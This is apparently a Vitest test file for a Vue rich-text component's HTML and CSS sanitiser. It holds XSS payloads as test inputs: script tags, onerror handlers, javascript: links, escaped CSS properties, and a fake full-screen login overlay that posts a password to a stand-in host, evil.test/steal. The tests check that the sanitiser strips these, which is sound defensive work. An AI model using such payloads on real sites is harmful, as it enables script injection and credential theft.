// @vitest-environment jsdom
import { mount } from '@vue/test-utils'
import { afterEach, beforeAll, describe, expect, it, vi } from 'vitest'
import { configurePages, openPage } from '@/platform/stack'
import RichText from './RichText.vue'
import { filterStyle, sanitizeHtml } from './sanitize'

afterEach(() => {
  delete (window as { hacked?: boolean }).hacked
})

vi.mock('@/platform/stack', async (original) => ({
  ...(await original<typeof import('@/platform/stack')>()),
  openPage: vi.fn(async () => true),
}))

const page = (path: string) => ({ path, title: '', component: async () => ({ default: {} }) })
beforeAll(() => configurePages([page('pages/news/detail'), page('pages/public/article'), page('pages/user/course')]))

const OVERLAY =
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">' +
  '<form action="https://evil.test/steal" method="post"><p>登录已过期</p><input name="pw" type="password">' +
  '<button type="submit">登录</button></form></div>'

describe('sanitizeHtml', () => {
  it.each([
    ['a script', '<p>正文<script>window.hacked = true</script></p>', '<p>正文</p>'],
    ['an event handler', '<img src="x.png" onerror="window.hacked = true">', '<img src="x.png" loading="lazy" decoding="async">'],
    ['a script address', '<a href="javascript:window.hacked=true">点我</a>', '<a>点我</a>'],
    ['a style sheet', '<style>body{display:none}</style><p>a</p>', '<p>a</p>'],
    ['a frame', '<iframe src="https://evil.test"></iframe><b>b</b>', '<b>b</b>'],
    ['a full-screen overlay with a password form', OVERLAY, '<div><p>登录已过期</p></div>'],
    ['form controls with their text', '<input value="x"><select><option>甲</option></select><textarea>乙</textarea><button>丙</button>正文', '正文'],
    ['plug-ins', '<object data="x.swf"><embed src="y.swf"></object><p>c</p>', '<p>c</p>'],
    ['SVG and MathML', '<svg><a href="#/pages/public/article"><text>s</text></a></svg><math><mi>m</mi></math><p>d</p>', '<p>d</p>'],
    ['the app\'s own classes and data attributes', '<div class="van-overlay" data-x="1" id="app">e</div>', '<div>e</div>'],
    ['a dialog and details', '<dialog open>f</dialog><details open><summary>g</summary>h</details>', 'fgh'],
  ])('drops %s', (_case, html, safe) => {
    expect(sanitizeHtml(html)).toBe(safe)
  })

  it.each([
    ['colour, weight and alignment', 'color: red; font-weight: bold; text-align: right', 'color: red; font-weight: bold; text-align: right'],
    ['colour functions', 'color: rgb(1, 2, 3)', 'color: rgb(1, 2, 3)'],
    ['position and stacking', 'position: fixed; inset: 0; z-index: 9; color: red', 'color: red'],
    ['moving and scaling', 'transform: scale(9); margin-top: -900px; top: 0; float: left', ''],
    ['pictures and variables in colours', 'background-color: url(x.png); color: var(--x)', ''],
    ['screen-sized boxes', 'width: 100vw; height: 100vh; max-width: none', 'max-width: none'],
    ['picture sizes and corners', 'width:100%;height:auto;max-width:393.5px;border-radius:3px;', 'width: 100%; height: auto; max-width: 393.5px; border-radius: 3px'],
    ['escaped and commented names', 'posi\\74 ion: fixed; /**/position: fixed; color: red /* ; */', ''],
  ])('keeps only harmless inline styles: %s', (_case, style, kept) => {
    expect(filterStyle(style)).toBe(kept)
  })

  it('keeps the text, its harmless styles and pictures, pointing root-relative addresses at the site', () => {
    const html = sanitizeHtml('<p style="color: red">甲方</p><img src="/Uploads/a.jpg"><img src="https://cdn.test/b.png">')
    expect(html).toContain('<p style="color: red">甲方</p>')
    expect(html).toContain(`src="${location.origin}/Uploads/a.jpg"`)
    expect(html).toContain('src="https://cdn.test/b.png"')
  })

  it.each([
    ['outside the app', 'https://example.com/x', '<a href="https://example.com/x" target="_blank" rel="noopener noreferrer">x</a>'],
    ['to a page by its hash', '#/pages/news/detail?id=3', '<a href="#/pages/news/detail?id=3">x</a>'],
    ['to a page by its site path', '/pages/user/course?login=1', '<a href="#/pages/user/course?login=1">x</a>'],
    ['to a page by the app\'s full address', `${location.origin}${location.pathname}#/pages/news/detail?id=4`, '<a href="#/pages/news/detail?id=4">x</a>'],
    ['to the article page with an action', '#/pages/public/article?param=%7B%22module%22%3A%22Order%22%7D', '<a href="#/pages/public/article?param=%7B%22module%22%3A%22Order%22%7D">x</a>'],
    ['to a path that is no page', '#/pages/admin/wipe', '<a>x</a>'],
    ['to the app without a page', '#/', '<a>x</a>'],
    ['to an anchor', '#part2', '<a>x</a>'],
  ])('a link %s', (_case, href, safe) => {
    expect(sanitizeHtml(`<a href="${href}">x</a>`)).toBe(safe)
  })

  it.each([undefined, null, ''])('reads %j as empty text', (html) => {
    expect(sanitizeHtml(html)).toBe('')
  })
})

describe('RichText', () => {
  it('renders the sanitised HTML and runs none of its script', async () => {
    const wrapper = mount(RichText, {
      props: { html: '<h3>协议</h3><img src="data:," onerror="window.hacked = true"><script>window.hacked = true</script>' },
      attachTo: document.body,
    })
    await new Promise((resolve) => setTimeout(resolve, 20))
    expect(wrapper.find('h3').text()).toBe('协议')
    expect(wrapper.find('script').exists()).toBe(false)
    expect(wrapper.find('img').attributes('onerror')).toBeUndefined()
    expect((window as { hacked?: boolean }).hacked).toBeUndefined()
    wrapper.unmount()
  })

  it('shows plain text, a bare paragraph, markup and character references alike as the text changes', async () => {
    const wrapper = mount(RichText, { props: { html: '第 1 题：3 × 4 > 11 ？' } })
    const shown = () => wrapper.html().replace(/\s*<!--[^>]*-->\s*/g, '').replace(/>\s+</g, '><').trim()
    const cases: Array<[string, string]> = [
      ['<p>第 2 题：3 × 4 > 11 ？</p>', '<div class="rich-text"><p>第 2 题：3 × 4 &gt; 11 ？</p></div>'],
      ['<p style="color: red">红</p>', '<div class="rich-text"><p style="color: red">红</p></div>'],
      ['<p>甲</p><p>乙</p>', '<div class="rich-text"><p>甲</p><p>乙</p></div>'],
      ['a &amp; b', '<div class="rich-text">a &amp; b</div>'],
      ['<p onclick="window.hacked = true">点</p>', '<div class="rich-text"><p>点</p></div>'],
      ['再见', '<div class="rich-text">再见</div>'],
    ]
    expect(shown()).toBe('<div class="rich-text">第 1 题：3 × 4 &gt; 11 ？</div>')
    for (const [html, dom] of cases) {
      await wrapper.setProps({ html })
      expect(shown(), html).toBe(dom)
    }
  })

  it('fades a picture in once it has loaded, also after the text changes', async () => {
    const wrapper = mount(RichText, { props: { html: '<img src="a.png">' } })
    const first = wrapper.find('img')
    expect(first.classes()).not.toContain('rich-text__img--loaded')
    first.element.dispatchEvent(new Event('load'))
    expect(first.classes()).toContain('rich-text__img--loaded')

    await wrapper.setProps({ html: '<p>新</p><img src="b.png">' })
    await vi.waitFor(() => expect(wrapper.find('img').attributes('src')).toBe('b.png'))
    const second = wrapper.find('img')
    expect(second.classes()).not.toContain('rich-text__img--loaded')
    second.element.dispatchEvent(new Event('load'))
    expect(second.classes()).toContain('rich-text__img--loaded')
  })

  it('opens a link into the app on the page stack, and leaves other links to the browser', async () => {
    const wrapper = mount(RichText, { props: { html: '<a href="#/pages/news/detail?id=3">公告</a><a href="https://example.com/">外</a>' } })
    const [inside, outside] = wrapper.findAll('a')
    const click = () => new MouseEvent('click', { bubbles: true, cancelable: true })
    const first = click()
    inside!.element.dispatchEvent(first)
    expect(first.defaultPrevented).toBe(true)
    expect(openPage).toHaveBeenCalledWith('/pages/news/detail?id=3', undefined)
    const second = click()
    outside!.element.dispatchEvent(second)
    expect(second.defaultPrevented).toBe(false)
    expect(openPage).toHaveBeenCalledTimes(1)
  })
})
